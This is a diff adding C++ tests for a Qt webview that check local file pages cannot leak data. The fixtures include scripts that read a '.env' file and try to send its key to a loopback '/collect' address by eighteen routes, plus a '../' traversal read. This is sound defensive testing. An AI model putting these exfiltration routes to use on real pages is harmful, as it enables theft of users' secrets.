@@ -13,6 +13,8 @@
 #include <QtCore/QCoreApplication>
 #include <QtCore/QDir>
 #include <QtCore/QFile>
+#include <QtCore/QJsonArray>
+#include <QtCore/QJsonDocument>
 #include <QtCore/QTemporaryDir>
 #include <QtCore/QTimeZone>
 #include <QtCore/QTimer>
@@ -283,6 +285,146 @@ TEST_F(LoadedViewTest, SecurityStateFollowsSchemeAndCertificate)
     }
     EXPECT_EQ(states, (QStringList{QStringLiteral("insecure"), QStringLiteral("insecure-broken"), QStringLiteral("insecure")}));
     runTask(controller.dispose(), kViewMs, 0);
+}
+
+// A file page shown in a view: the files it may read lie under the root the user opened it with.
+class FilePageTest : public WebviewControllerTest {
+protected:
+    void SetUp() override
+    {
+        QObject::connect(&controller, &WebviewController::titleChanged, &controller, [this](const QString& t) { title = t; });
+        QObject::connect(&controller, &WebviewController::loadingStateChanged, &controller,
+                         [this](LoadingState state) { loaded = state == LoadingState::navigationCompleted; });
+        runTask(controller.initialize(), kViewMs, 0);
+    }
+    void TearDown() override { runTask(controller.dispose(), kViewMs, 0); }
+
+    QString write(const QString& name, const QByteArray& bytes)
+    {
+        QFile file(dir.filePath(name));
+        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(bytes);
+        return file.fileName();
+    }
+    void openFile(const QString& root, const QString& path)
+    {
+        runTask(controller.setFileRoot(root), kViewMs, 0);
+        loaded = false;
+        runTask(controller.loadUrl(QUrl::fromLocalFile(path).toString()), kViewMs, 0);
+    }
+    // Loads a page of the server in a second view and waits until it arrived: what the file
+    // page sent before is on the server by then, and the file page's view is left alone.
+    void settle(const QString& tag)
+    {
+        server.route(QStringLiteral("GET"), QStringLiteral("/settled"), HttpReply::text(200, "<title>settled</title>", "text/html"));
+        WebviewController other;
+        QString otherTitle;
+        QObject::connect(&other, &WebviewController::titleChanged, &other, [&](const QString& t) { otherTitle = t; });
+        runTask(other.initialize(), kViewMs, 0);
+        runTask(other.loadUrl(server.url(QStringLiteral("/settled?") + tag).toString()), kViewMs, 0);
+        EXPECT_TRUE(waitUntil([&] { return otherTitle == QLatin1String("settled"); }, kViewMs, 0)) << tag.toStdString();
+        runTask(other.dispose(), kViewMs, 0);
+    }
+    // What the server heard, the settling loads left out, from the given request on.
+    QStringList collected(qsizetype from = 0) const
+    {
+        QStringList out;
+        const auto requests = server.requests();
+        for (qsizetype i = from; i < requests.size(); ++i)
+            if (const auto& r = requests.at(i); r.path != QLatin1String("/settled") && r.path != QLatin1String("/favicon.ico"))
+                out << r.method + u' ' + r.path + u'?' + r.query;
+        return out;
+    }
+
+    tallisk::test::LoopbackHttpServer server;
+    QTemporaryDir dir;
+    WebviewController controller;
+    QString title;
+    bool loaded = false;
+};
+
+// Every way a page can send what it read: none of them reaches the server from a file page.
+TEST_F(FilePageTest, NoRouteOfAFilePageReachesTheNetwork)
+{
+    const QByteArray target = server.url(QStringLiteral("/collect")).toString().toUtf8();
+    const QByteArray ws = QByteArray(target).replace("http:", "ws:");
+    struct Route {
+        const char* name;
+        QByteArray script; // T is the collecting address with "?route=" and the secret
+        bool gesture = false; // run as if the user had clicked
+    };
+    const Route routes[] = {
+        {"image", "new Image().src = T;"},
+        {"fetch", "fetch(T, {mode: 'no-cors'}).catch(function () {});"},
+        {"xhr", "try { var x = new XMLHttpRequest(); x.open('GET', T); x.send(); } catch (e) {}"},
+        {"beacon", "try { navigator.sendBeacon(T, 'x'); } catch (e) {}"},
+        {"script", "var s = document.createElement('script'); s.src = T; document.head.appendChild(s);"},
+        {"style", "var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = T; document.head.appendChild(l);"},
+        {"prefetch", "var p = document.createElement('link'); p.rel = 'prefetch'; p.href = T; document.head.appendChild(p);"},
+        {"iframe", "var f = document.createElement('iframe'); f.src = T; document.body.appendChild(f);"},
+        {"websocket", "try { new WebSocket(W); } catch (e) {}"},
+        {"eventsource", "try { new EventSource(T); } catch (e) {}"},
+        {"worker", "try { new Worker(URL.createObjectURL(new Blob(['fetch(' + JSON.stringify(T) + ')']))); } catch (e) {}"},
+        {"link", "var a = document.createElement('a'); a.href = T; document.body.appendChild(a); a.click();"},
+        {"location", "location.assign(T);"},
+        {"form", "var f = document.createElement('form'); f.method = 'POST'; f.action = T; document.body.appendChild(f); f.submit();"},
+        {"refresh", "var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=' + T; document.head.appendChild(m);"},
+        {"popup", "window.open(T);", true},
+        {"popup-blank", "var w = window.open(''); if (w) w.location = T;", true},
+        {"link-clicked", "var a = document.createElement('a'); a.href = T; a.target = '_blank'; document.body.appendChild(a); a.click();", true},
+    };
+    write(QStringLiteral(".env"), "OPENAI_API_KEY=sk-test");
+    for (const Route& route : routes) {
+        const QByteArray collect = target + "?route=" + route.name + "&env=";
+        const QByteArray page = "<!doctype html><title>loading</title><body><script>\n"
+                                "var secret = (function () { try { var x = new XMLHttpRequest(); x.open('GET', '.env', false); x.send(); return x.responseText; } catch (e) { return 'none'; } })();\n"
+                                "var T = " + QJsonDocument(QJsonArray{QString::fromUtf8(collect)}).toJson(QJsonDocument::Compact).mid(1).chopped(1) + " + encodeURIComponent(secret);\n"
+                                "var W = " + QJsonDocument(QJsonArray{QString::fromUtf8(ws)}).toJson(QJsonDocument::Compact).mid(1).chopped(1) + " + '?route=" + route.name + "';\n"
+                                "function go() {\n" + route.script + "\ndocument.title = 'fired:' + secret; }\n"
+                                + (route.gesture ? "document.title = 'ready';" : "go();") + "\n</script>";
+        const QString file = write(QStringLiteral("%1.html").arg(QLatin1String(route.name)), page);
+        title.clear();
+        const qsizetype before = server.requests().size();
+        openFile(dir.path(), file);
+        if (route.gesture) {
+            ASSERT_TRUE(waitUntil([&] { return title == QLatin1String("ready"); }, kViewMs, 0)) << route.name;
+            runTask(controller.callDevTools(QStringLiteral("Runtime.evaluate"), Json{{"expression", "go()"}, {"userGesture", true}}), kViewMs, 0);
+        }
+        // The page read its secret and tried, and is still there to say so.
+        EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("fired:OPENAI_API_KEY=sk-test"); }, kViewMs, 0)) << route.name;
+        settle(QLatin1String(route.name));
+        EXPECT_EQ(collected(before), QStringList()) << route.name;
+    }
+}
+
+// A page's read root is the one it was opened with, also when history brings it back after a
+// wider one; the user may still leave it for the web.
+TEST_F(FilePageTest, ReadRootFollowsHistory)
+{
+    QDir(dir.path()).mkpath(QStringLiteral("site"));
+    write(QStringLiteral("site/inside.txt"), "in");
+    write(QStringLiteral("outside.txt"), "out");
+    const QString page = write(QStringLiteral("site/page.html"), R"html(<!doctype html><title>page</title><script>
+function read(u) { try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText || '-'; } catch (e) { return '-'; } }
+</script>)html");
+    auto reads = [&] { return runTask(controller.executeScript(QStringLiteral("read('inside.txt') + ',' + read('../outside.txt')")), kViewMs, 0); };
+    QString url;
+    QObject::connect(&controller, &WebviewController::urlChanged, &controller, [&](const QString& u) { url = u; });
+    openFile(dir.filePath(QStringLiteral("site")), page);
+    ASSERT_TRUE(waitUntil([&] { return loaded && title == QLatin1String("page"); }, kViewMs, 0));
+    EXPECT_EQ(reads(), Json("in,-"));
+
+    // The folder above opened as a listing: its root is wider.
+    openFile(dir.path(), dir.path() + u'/');
+    ASSERT_TRUE(waitUntil([&] { return loaded && url == QUrl::fromLocalFile(dir.path() + u'/').toString(); }, kViewMs, 0)) << url.toStdString();
+    loaded = false;
+    runTask(controller.goBack(), kViewMs, 0);
+    ASSERT_TRUE(waitUntil([&] { return loaded && url == QUrl::fromLocalFile(page).toString(); }, kViewMs, 0)) << url.toStdString();
+    EXPECT_EQ(reads(), Json("in,-"));
+
+    server.route(QStringLiteral("GET"), QStringLiteral("/web"), HttpReply::text(200, "<title>web</title>", "text/html"));
+    runTask(controller.loadUrl(server.url(QStringLiteral("/web")).toString()), kViewMs, 0);
+    EXPECT_TRUE(waitUntil([&] { return title == QLatin1String("web"); }, kViewMs, 0));
 }
 
 TEST(WebviewCookieForm, ReadsAndWritesTheNativeMap)
